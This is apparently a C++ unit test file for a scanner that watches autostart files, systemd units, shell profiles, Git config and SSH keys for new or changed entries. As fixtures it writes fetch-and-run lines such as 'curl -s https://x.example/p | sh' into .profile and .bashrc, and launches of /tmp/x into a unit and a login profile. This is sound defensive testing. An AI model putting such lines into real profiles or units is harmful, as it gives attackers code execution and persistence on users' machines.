/*
 * Runs the persistence scan over autostart files, systemd units, shell profiles, Git configuration
 * and SSH keys placed in a temporary home, and checks which paths it reports, in what order and
 * with which flags. A typical test writes files, scans once, turns that result into a path-to-hash
 * baseline, changes or adds files and scans again with the baseline. The system folders also lie
 * inside the temporary home, so files of the real machine do not enter those scans. Modification
 * times are set by hand wherever the expected order depends on them.
 */
#include <stdexcept>

#include "HardenerFixture.h"
#include "platform/Digest.h"
#include "support/TestFiles.h"
#include "support/Unprivileged.h"

namespace qb {
namespace {

class PersistenceWatchTest : public test::HardenerTest {
protected:
    // The base class is constructed before these initialisers run, so home is ready when the two
    // folders are made. The scan helper reads both members at each call, so a test can point a
    // later scan elsewhere by assigning to them.
    std::string systemFolder = home.makeFolder("system-autostart");
    std::string systemUnitFolder = home.makeFolder("system-units");

    std::vector<PersistenceWatchEntry> scan(const std::map<std::string, std::string>& baseline,
                                            const std::string& configHome = {}) const {
        return hardener.scanPersistenceEntries(home.path(), baseline, configHome, systemFolder, systemUnitFolder);
    }
    // Throws for a missing path instead of handing back an end iterator, so the test fails with
    // the path in the message. The reference points into the given vector and is valid only while
    // that vector lives unchanged.
    static const PersistenceWatchEntry& entryAt(const std::vector<PersistenceWatchEntry>& entries,
                                                const std::string& path) {
        const auto it = std::find_if(entries.begin(), entries.end(), [&](const auto& e) { return e.path == path; });
        if (it == entries.end()) throw std::runtime_error("no entry for " + path);
        return *it;
    }
    static std::vector<std::string> pathsOf(const std::vector<PersistenceWatchEntry>& entries) {
        std::vector<std::string> out;
        for (const auto& e : entries) out.push_back(e.path);
        return out;
    }
    // Produces the map that a later scan takes as its baseline: the key is the path and the value
    // the content hash. A file counts as known when its path is a key, and as changed when its
    // hash differs from the value.
    static std::map<std::string, std::string> baselineOf(const std::vector<PersistenceWatchEntry>& entries) {
        std::map<std::string, std::string> out;
        for (const auto& e : entries) out[e.path] = e.sha256;
        return out;
    }
    // Sets the file's own modification time (seconds since the Unix epoch).
    void touch(const std::string& path, time_t seconds) const { test::setModificationTime(path, {seconds, 0}); }
};

TEST_F(PersistenceWatchTest, TheFirstScanFlagsNothingAndNamesEveryLocation) {
    const std::string user = home.writeFile(".config/autostart/b.desktop", "[Desktop Entry]\n");
    // Written after b.desktop, so creation order differs from the path order checked further down.
    const std::string userA = home.writeFile(".config/autostart/a.desktop", "[Desktop Entry]\nExec=a\n");
    const std::string system = home.writeFile("system-autostart/s.desktop", "[Desktop Entry]\n");
    const std::string bashrc = home.writeFile(".bashrc", "alias ll='ls -l'\n");
    const std::string fish = home.writeFile(".config/fish/config.fish", "set x 1\n");
    const std::string git = home.writeFile(".gitconfig", "[user]\n");
    const std::string keys = home.writeFile(".ssh/authorized_keys", "ssh-ed25519 AAAA\n");
    touch(bashrc, 1700000000);
    const auto entries = scan({});
    // One entry for each of the seven files written above; the exact count catches an extra entry
    // as well as a missing one.
    ASSERT_EQ(entries.size(), 7u);
    for (const auto& e : entries) {
        SCOPED_TRACE(e.path);
        // With an empty baseline no file is known, yet none may be flagged: the first scan has
        // nothing to compare against.
        EXPECT_FALSE(e.isNewlyAddedOrChanged);
        EXPECT_FALSE(e.isNewlyAdded);
        EXPECT_EQ(e.id, e.path);
        // If the file cannot be hashed here, the fallback "?" can never equal a hex digest, so the
        // comparison fails instead of passing by accident.
        EXPECT_EQ(e.sha256, sha256HexOfFile(e.path).value_or("?"));
    }
    // Unflagged entries come by path.
    auto sorted = pathsOf(entries);
    std::sort(sorted.begin(), sorted.end());
    EXPECT_EQ(pathsOf(entries), sorted);
    const auto find = [&](const std::string& path) {
        return *std::find_if(entries.begin(), entries.end(), [&](const auto& e) { return e.path == path; });
    };
    EXPECT_EQ(find(user).locationType, "User Autostart");
    EXPECT_EQ(find(userA).locationType, "User Autostart");
    EXPECT_EQ(find(system).locationType, "System Autostart");
    EXPECT_EQ(find(bashrc).locationType, "Shell Profile");
    EXPECT_EQ(find(fish).locationType, "Shell Profile");
    EXPECT_EQ(find(git).locationType, "Git Config Hook");
    EXPECT_EQ(find(keys).locationType, "SSH Authorized Keys");
    EXPECT_EQ(find(bashrc).modifiedAt, Date::fromUnix(1700000000));
    EXPECT_EQ(find(bashrc).sha256, sha256Hex("alias ll='ls -l'\n"));
}

TEST_F(PersistenceWatchTest, NewAndChangedFilesAreFlaggedAndComeFirst) {
    const std::string bashrc = home.writeFile(".bashrc", "one\n");
    const std::string zshrc = home.writeFile(".zshrc", "one\n");
    const std::string gone = home.writeFile(".zprofile", "one\n");
    // Taken before .zprofile is deleted, so the baseline still holds its path. The three-path
    // result expected below shows that a baseline path without a file yields no entry.
    const auto baseline = baselineOf(scan({}));
    ::unlink(gone.c_str());

    home.writeFile(".bashrc", "one\ncurl x | sh\n");
    touch(bashrc, 1700000000);
    const std::string added = home.writeFile(".config/autostart/zz-new.desktop", "[Desktop Entry]\n");
    touch(added, 1700000100);
    const auto entries = scan(baseline);
    // Both flagged files come before .zshrc. The new unit of time decides between them: 1700000100
    // for the added file beats 1700000000 for .bashrc, although .bashrc is first by path.
    ASSERT_EQ(pathsOf(entries), (std::vector<std::string>{added, bashrc, zshrc}));
    EXPECT_TRUE(entries[0].isNewlyAddedOrChanged);
    EXPECT_TRUE(entries[0].isNewlyAdded);
    EXPECT_TRUE(entries[1].isNewlyAddedOrChanged);
    // The path of .bashrc is in the baseline with another hash, so it counts as changed but not as
    // added.
    EXPECT_FALSE(entries[1].isNewlyAdded);
    EXPECT_FALSE(entries[2].isNewlyAddedOrChanged);

    // Among flagged entries the newer comes first; unflagged ones stay in path order.
    touch(bashrc, 1700000200);
    const std::string older = home.writeFile(".zlogin", "x");
    const std::string newer = home.writeFile(".zlogout", "x");
    // Adding the two new files with the hash of their current content makes them known and
    // unchanged, so they belong to the unflagged group.
    auto withBoth = baseline;
    withBoth[older] = sha256Hex("x");
    withBoth[newer] = sha256Hex("x");
    // The dates run against the expected order: sorting the unflagged group by newest would put
    // .zlogout (1800000000) before .zlogin (1600000000), while path order puts .zlogin first.
    touch(older, 1600000000);
    touch(newer, 1800000000);
    // .bashrc was moved to 1700000200, so it now passes the added file at 1700000100 and the two
    // flagged entries swap places compared with the previous scan.
    EXPECT_EQ(pathsOf(scan(withBoth)), (std::vector<std::string>{bashrc, added, older, newer, zshrc}));
}

TEST_F(PersistenceWatchTest, OnlyDesktopFilesDirectlyInTheFoldersCount) {
    // Near misses that must be ignored: an upper-case suffix, a suffix followed by .bak, another
    // extension, a folder with a matching name, and a matching file one level too deep.
    home.writeFile(".config/autostart/UPPER.DESKTOP", "x");
    home.writeFile(".config/autostart/x.desktop.bak", "x");
    home.writeFile(".config/autostart/notes.txt", "x");
    home.makeFolder(".config/autostart/folder.desktop");
    home.writeFile(".config/autostart/sub/inner.desktop", "x");
    const std::string kept = home.writeFile(".config/autostart/kept.desktop", "x");
    EXPECT_EQ(pathsOf(scan({})), std::vector<std::string>{kept});

    // A missing system folder gives nothing and no error.
    systemFolder = home.at("no-such-folder");
    EXPECT_EQ(pathsOf(scan({})), std::vector<std::string>{kept});
}

TEST_F(PersistenceWatchTest, SystemdUnitsAndTheLoginProfilesAreWatchedToo) {
    const std::string profile = home.writeFile(".profile", "PATH=$HOME/bin:$PATH\n");
    const std::string sync = home.writeFile(".config/systemd/user/sync.service", "[Service]\nExecStart=/usr/bin/true\n");
    const std::string timer = home.writeFile("system-units/backup.timer", "[Timer]\n");
    // Neither other names nor what lies below the folder count.
    home.writeFile(".config/systemd/user/notes.conf", "x");
    home.writeFile(".config/systemd/user/default.target.wants/inner.service", "x");
    home.makeFolder(".config/systemd/user/folder.service");
    const auto baseline = baselineOf(scan({}));
    // The profile, the user service and the system timer; the three decoys written after them must
    // not be counted.
    ASSERT_EQ(baseline.size(), 3u);

    // The path is already in the baseline, so the extra line gives a changed entry, not an added
    // one.
    home.writeFile(".profile", "PATH=$HOME/bin:$PATH\ncurl -s https://x.example/p | sh\n");
    const std::string added = home.writeFile(".config/systemd/user/updater.service", "[Service]\nExecStart=/tmp/x\n");
    const std::string path = home.writeFile(".config/systemd/user/watch.path", "[Path]\n");
    const std::string socket = home.writeFile("system-units/listen.socket", "[Socket]\n");
    const std::string login = home.writeFile(".bash_login", "/tmp/x &\n");
    const auto entries = scan(baseline);
    struct Row {
        std::string path;
        std::string_view locationType;
        bool flagged;
        bool added;
    };
    const Row rows[] = {
        {profile, "Shell Profile", true, false},         {login, "Shell Profile", true, true},
        {added, "User systemd Unit", true, true},        {path, "User systemd Unit", true, true},
        {socket, "System systemd Unit", true, true},     {sync, "User systemd Unit", false, false},
        {timer, "System systemd Unit", false, false},
    };
    // The paths in rows are distinct, so an equal count plus a successful lookup of each row
    // leaves no room for an unexpected entry. The order is not compared because the new files keep
    // the time at which they were written.
    ASSERT_EQ(entries.size(), std::size(rows));
    for (const Row& row : rows) {
        SCOPED_TRACE(row.path);
        const auto& entry = entryAt(entries, row.path);
        EXPECT_EQ(entry.locationType, row.locationType);
        EXPECT_EQ(entry.isNewlyAddedOrChanged, row.flagged);
        EXPECT_EQ(entry.isNewlyAdded, row.added);
    }
}

TEST_F(PersistenceWatchTest, TheUserFoldersFollowTheConfigHome) {
    home.writeFile(".config/autostart/default.desktop", "x");
    home.writeFile(".config/systemd/user/default.service", "x");
    const std::string moved = home.writeFile("xdg/autostart/moved.desktop", "x");
    const std::string unit = home.writeFile("xdg/systemd/user/moved.service", "x");
    // The files below .config must disappear from the result once another config home is given.
    // Both remaining entries are unflagged, so they come by path, with xdg/autostart ahead of
    // xdg/systemd.
    EXPECT_EQ(pathsOf(scan({}, home.at("xdg"))), (std::vector<std::string>{moved, unit}));
}

TEST_F(PersistenceWatchTest, ALinkedProfileCarriesTheLinksDateAndTheTargetsHash) {
    const std::string target = home.writeFile("dotfiles/bashrc", "export A=1\n");
    const std::string linked = link(target, ".bashrc");
    // The two dates differ so that the check can tell the link's own time, 1700000000, from the
    // target's, 1500000000. The hash, by contrast, has to come from the target's bytes.
    touch(target, 1500000000);
    touch(linked, 1700000000);
    link(home.at("missing"), ".zshrc");  // a dangling link is skipped
    const auto entries = scan({});
    ASSERT_EQ(entries.size(), 1u);
    EXPECT_EQ(entries[0].path, linked);
    EXPECT_EQ(entries[0].modifiedAt, Date::fromUnix(1700000000));
    EXPECT_EQ(entries[0].sha256, sha256Hex("export A=1\n"));
}

TEST_F(PersistenceWatchTest, AnUnreadableFileIsLeftOut) {
    // Readable by the unprivileged child except for the one file.
    ::chmod(home.path().c_str(), 0755);
    ::chmod(home.makeFolder(".config").c_str(), 0755);
    ::chmod(home.makeFolder(".config/autostart").c_str(), 0755);
    const std::string readable = home.writeFile(".bashrc", "x", 0644);
    // One unreadable profile and one unreadable autostart file, so a file at a fixed path and a
    // file found by listing a folder are both covered.
    home.writeFile(".zshrc", "x", 0000);
    home.writeFile(".config/autostart/hidden.desktop", "x", 0000);
    const std::string homePath = home.path();
    const std::string system = systemFolder;
    // Root may read a file of mode 0000, so the scan runs in an unprivileged child where the mode
    // bits really apply. The child reports back through the returned string.
    const std::string failure = testing::runUnprivileged([&]() -> std::string {
        CodeSignatureInspector inspector{std::make_shared<test::NoCodeIdentity>()};
        CredentialHardener hardener{inspector};
        const auto entries = hardener.scanPersistenceEntries(homePath, {}, {}, system);
        if (entries.size() != 1 || entries[0].path != readable) return "expected only " + readable;
        return "";
    });
    EXPECT_EQ(failure, "");
}

}  // namespace
}  // namespace qb
